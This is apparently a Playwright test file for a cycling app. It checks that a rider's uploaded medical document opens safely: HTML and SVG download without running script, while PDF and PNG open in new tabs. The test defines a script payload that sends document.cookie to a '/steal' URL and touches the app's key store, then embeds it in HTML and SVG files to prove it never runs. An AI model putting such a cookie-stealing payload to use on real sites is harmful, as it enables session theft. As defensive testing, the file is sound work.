/*
 * Checks how a rider's stored medical document opens from the rider information screen, depending
 * on its content type. HTML and SVG must arrive as a download under their own name with none of
 * their script run, while PDF and PNG open in a new tab; both ways go through a blob URL. Each
 * case stores its document as the rider, opens the screen as the organizer and presses Open File.
 * Listeners are attached before that press, because browser events are not replayed for late
 * listeners.
 */
import type { Page, Request } from "@playwright/test";
import { asRider, form, photoPng, RIDER_ID } from "./support/emergency_profile";
import { expect, test } from "./support/fixtures";
import { openSignedIn, pushInApp } from "./support/stores";

const ORGANIZER = 3;

/** What a stolen page would do in the app's origin: read the stored session, send it away, retitle the page. */
const THEFT = `fetch("http://127.0.0.1:9/steal?cookie="+document.cookie,{mode:"no-cors"});indexedDB.open("rondovelko-secure-key");document.title="stolen";top.document.title="stolen";`;

/**
 * A single blank page of 200 by 200 units, just enough to be stored and opened as a PDF.
 */
const MINIMAL_PDF = [
  "%PDF-1.4",
  "1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj",
  "2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj",
  "3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 200]>>endobj",
  "trailer<</Root 1 0 R>>",
  "%%EOF",
].join("\n");

/** The organizer on the rider information of the seeded rider, whose stored policy is `policy`. */
async function organizerOnRiderInformation(page: Page, backend: typeof import("./support/backend").backend, policy: { name: string; bytes: string | Buffer; type: string }): Promise<void> {
  // The ride, the membership with sharing switched on and the medical details all exist before the
  // screen opens, so its first load already finds them.
  const { rideId } = await backend.ride(ORGANIZER);
  await backend.rideMember(rideId, RIDER_ID, { role: "RIDER", emergencyInfoShared: true, isSharedWithRiders: true });
  await asRider("POST", "/user/medical_details", form({ allergy: "Peanuts" }, { medical_details_file: policy }));
  await openSignedIn(page, "/home", ORGANIZER);
  await pushInApp(page, "/riderInformationScreen", { roomId: rideId, userId: RIDER_ID, userRole: "Rider", isSelf: false });
  // The allergy comes from the same form as the document, so seeing it means the details have
  // loaded and Open File can be pressed.
  await expect(page.getByRole("region", { name: "Medical Details" }).getByText("Peanuts")).toBeVisible();
}

const openFile = (page: Page) => page.getByRole("region", { name: "Medical Details" }).getByRole("button", { name: "Open File" }).click();

for (const policy of [
  { name: "policy.html", type: "text/html", bytes: `<!doctype html><title>Policy</title><script>${THEFT}</script>` },
  { name: "policy.svg", type: "image/svg+xml", bytes: `<svg xmlns="http://www.w3.org/2000/svg"><script>${THEFT}</script></svg>` },
]) {
  test(`a policy stored as ${policy.type} opens as a saved file and runs nothing`, async ({ page, backend, context }) => {
    await organizerOnRiderInformation(page, backend, policy);
    const opened: Page[] = [];
    context.on("page", (other) => opened.push(other));
    const sent: Request[] = [];
    // The service worker keeping the app's own files is not the page.
    context.on("request", (request) => {
      // Leaves out the expected fetch of the document itself as well, so whatever remains in sent
      // was caused by the opened document or is otherwise unexpected.
      if (request.serviceWorker() === null && !request.url().includes(`/media/medical_details/${RIDER_ID}/`)) sent.push(request);
    });

    // Not awaited yet: the wait has to be in place before the click, or a quick download could be
    // missed.
    const download = page.waitForEvent("download");
    await openFile(page);
    const saved = await download;
    expect(saved.suggestedFilename()).toBe(policy.name);
    expect(saved.url()).toMatch(/^blob:/);
    // A page the document made would have had time to run.
    await page.waitForTimeout(1000);
    expect(opened).toEqual([]);
    // Comparing URLs instead of request objects makes a failure show where the request went.
    expect(sent.map((request) => request.url())).toEqual([]);
    await expect(page).toHaveTitle("Rondovelko");
  });
}

for (const policy of [
  { name: "policy.pdf", type: "application/pdf", bytes: MINIMAL_PDF },
  { name: "policy.png", type: "image/png", bytes: photoPng() },
]) {
  test(`a ${policy.type} policy still opens in a new tab`, async ({ page, backend, context }) => {
    await organizerOnRiderInformation(page, backend, policy);
    const tab = context.waitForEvent("page");
    await openFile(page);
    const shown = await tab;
    expect(shown.url()).toMatch(/^blob:/);
    // Asks the new tab itself, so the type is the one the browser really gave the document, not
    // just the one that was stored.
    await expect.poll(() => shown.evaluate(() => document.contentType)).toBe(policy.type);
  });
}
